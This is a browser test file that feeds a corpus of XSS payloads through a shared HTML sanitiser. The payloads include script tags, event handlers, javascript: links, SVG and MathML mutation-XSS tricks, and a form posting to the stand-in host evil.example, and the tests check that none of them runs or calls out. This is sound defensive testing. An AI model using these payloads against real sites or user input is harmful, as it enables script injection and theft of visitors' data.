// Hostile markup inserted through the shared sanitiser in a real browser: nothing may run, open a
// dialog, navigate or reach another server.
import type { Page } from 'playwright-core';
import { describe, expect, test } from 'vitest';
import { type Session, sessionPerFile } from './harness';

// Each payload calls hit(<name>) or alert(<name>) if it ever runs.
const CORPUS: [string, string][] = [
  ['script', '<script>hit("script")</script>'],
  ['script src', '<script src="https://evil.example/x.js"></script>'],
  ['img onerror', '<img src="nope.png" onerror="hit(\'img onerror\')">'],
  ['upper-case handler', '<IMG SRC=nope.png ONERROR=hit("upper-case")>'],
  [
    'img onload of a real picture',
    '<img src="data:image/png;base64,iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mNkYPhfDwAChwGA60e6kgAAAABJRU5ErkJggg==" onload="hit(\'onload\')">',
  ],
  ['body onload', '<body onload="hit(\'body\')">x</body>'],
  ['javascript link', '<a id="js" href="javascript:hit(\'js link\')">x</a>'],
  ['obfuscated javascript link', '<a id="js2" href=" jav&#x09;ascript:hit(\'js2\')">x</a>'],
  ['data html link', '<a id="data" href="data:text/html,<script>alert(1)</script>">x</a>'],
  ['iframe', '<iframe src="https://evil.example/frame"></iframe>'],
  ['iframe srcdoc', '<iframe srcdoc="<script>parent.hit(\'srcdoc\')</script>"></iframe>'],
  ['object', '<object data="https://evil.example/x.swf"></object>'],
  ['embed', '<embed src="https://evil.example/x.swf">'],
  [
    'form',
    '<form id="f" action="https://evil.example/post"><input name="senha" value="x"><button id="go">Enviar</button></form>',
  ],
  ['formaction', '<button id="fa" formaction="javascript:hit(\'formaction\')">x</button>'],
  ['meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example/">'],
  ['base', '<base href="https://evil.example/">'],
  ['link stylesheet', '<link rel="stylesheet" href="https://evil.example/x.css">'],
  [
    'style import',
    '<style>@import "https://evil.example/y.css"; body{background:url(https://evil.example/bg.png)}</style>',
  ],
  ['style attribute url', '<p style="background:url(https://evil.example/p.png)">a</p>'],
  ['svg onload', '<svg onload="hit(\'svg onload\')"><circle r="4"/></svg>'],
  ['svg script', '<svg><script>hit("svg script")</script></svg>'],
  ['svg animate', '<svg><animate onbegin="hit(\'animate\')" attributeName="x" dur="1s"/></svg>'],
  ['svg set href', '<svg><a><set attributeName="href" to="javascript:hit(\'set\')"/><text y="20">x</text></a></svg>'],
  ['math', '<math><maction actiontype="statusline" xlink:href="javascript:hit(\'math\')">x</maction></math>'],
  ['details ontoggle', '<details open ontoggle="hit(\'ontoggle\')"><summary>s</summary></details>'],
  ['autofocus onfocus', '<div tabindex="0" autofocus onfocus="hit(\'focus\')">f</div>'],
  ['video onerror', '<video src="nope.mp4" onerror="hit(\'video\')"></video>'],
  ['mxss noscript', '<noscript><p title="</noscript><img src=x onerror=hit(\'noscript\')>">'],
  ['mxss math style', "<math><mtext><table><mglyph><style><img src=x onerror=hit('mglyph')>"],
  ['mxss svg style', '<svg></p><style><a id="</style><img src=1 onerror=hit(\'svgstyle\')>">'],
  ['mxss form nesting', "<form><math><mtext></form><form><mglyph><style></math><img src onerror=hit('formnest')>"],
  ['comment trick', "<!--><img src=x onerror=hit('comment')>-->"],
  ['template', "<template><img src=x onerror=hit('template')></template>"],
  ['nested unknown', "<x1><x2><img src=x onerror=hit('nested')></x2></x1>"],
];

let s: Session;
sessionPerFile((x) => {
  s = x;
});

interface Watch {
  page: Page;
  dialogs: string[];
  navigations: string[];
  outside: string[];
}

async function open_page(): Promise<Watch> {
  const page = await s.context.newPage();
  const watch: Watch = { page, dialogs: [], navigations: [], outside: [] };
  const url = `${s.peer.url}/sanitize-test.html`;
  await page.route(url, (route) =>
    route.fulfill({
      contentType: 'text/html; charset=utf-8',
      body: '<!doctype html><html><head><meta charset="utf-8"></head><body><main id="out"></main><script src="/build/test/sanitize.js"></script></body></html>',
    }),
  );
  await page.route('https://evil.example/**', (route) => {
    watch.outside.push(route.request().url());
    return route.abort();
  });
  page.on('dialog', (d) => {
    watch.dialogs.push(d.message());
    void d.dismiss();
  });
  await page.goto(url);
  await page.waitForFunction(() => (window as any).sanitizer_ready === true);
  await page.evaluate(() => {
    const w = window as any;
    w.__hits = [];
    w.hit = (name: string) => w.__hits.push(name);
  });
  page.on('framenavigated', (frame) => {
    if (frame === page.mainFrame()) watch.navigations.push(frame.url());
  });
  return watch;
}

/** Gives event handlers, pictures and animations the moment they would need to fire. */
async function settle(page: Page): Promise<void> {
  await page.evaluate(
    () => new Promise((done) => requestAnimationFrame(() => requestAnimationFrame(() => setTimeout(done, 300)))),
  );
}

describe('the shared sanitiser in a browser', () => {
  test('nothing in the hostile corpus runs, opens a dialog, navigates or calls out', async () => {
    const w = await open_page();
    const { page } = w;
    await page.evaluate((corpus) => {
      const out = document.getElementById('out')!;
      for (const [name, markup] of corpus) {
        const box = document.createElement('section');
        box.dataset.name = name;
        out.append(box);
        (window as any).sanitizer.sanitize_into(box, markup);
      }
    }, CORPUS);
    // Tap what a user might tap: links, buttons and summaries.
    for (const el of await page.locator('#out a, #out button, #out summary').all()) {
      await el.click({ timeout: 2000 }).catch(() => {});
    }
    await settle(page);
    expect(await page.evaluate(() => (window as any).__hits)).toEqual([]);
    expect(w.dialogs).toEqual([]);
    expect(w.navigations).toEqual([]);
    expect(w.outside).toEqual([]);
    expect(page.url()).toBe(`${s.peer.url}/sanitize-test.html`);
    expect(await page.locator('#out script, #out iframe, #out object, #out embed, #out form, #out svg').count()).toBe(
      0,
    );
    await page.close();
  });

  test('the same corpus through the string form, assigned with innerHTML, stays inert too', async () => {
    const w = await open_page();
    const { page } = w;
    await page.evaluate((corpus) => {
      const out = document.getElementById('out')!;
      for (const [, markup] of corpus) {
        const box = document.createElement('section');
        box.innerHTML = (window as any).sanitizer.sanitize(markup);
        out.append(box);
      }
    }, CORPUS);
    await settle(page);
    expect(await page.evaluate(() => (window as any).__hits)).toEqual([]);
    expect([w.dialogs, w.navigations, w.outside]).toEqual([[], [], []]);
    await page.close();
  });

  test('ordinary content keeps its look', async () => {
    const w = await open_page();
    const kept = await w.page.evaluate(() => {
      const out = document.getElementById('out')!;
      (window as any).sanitizer.sanitize_into(
        out,
        '<p style="color: red">Olá <b>Maria</b></p><a href="https://tarvim.example/">guia</a><ul><li>um</li></ul>',
      );
      return out.innerHTML;
    });
    expect(kept).toBe(
      '<p style="color: red">Olá <b>Maria</b></p><a href="https://tarvim.example/">guia</a><ul><li>um</li></ul>',
    );
    await w.page.close();
  });

  test('the watch sees markup that runs when it is not sanitised', async () => {
    const w = await open_page();
    await w.page.evaluate(() => {
      document.getElementById('out')!.innerHTML = '<img src="nope.png" onerror="hit(\'raw\')">';
    });
    await settle(w.page);
    expect(await w.page.evaluate(() => (window as any).__hits)).toEqual(['raw']);
    await w.page.close();
  });
});
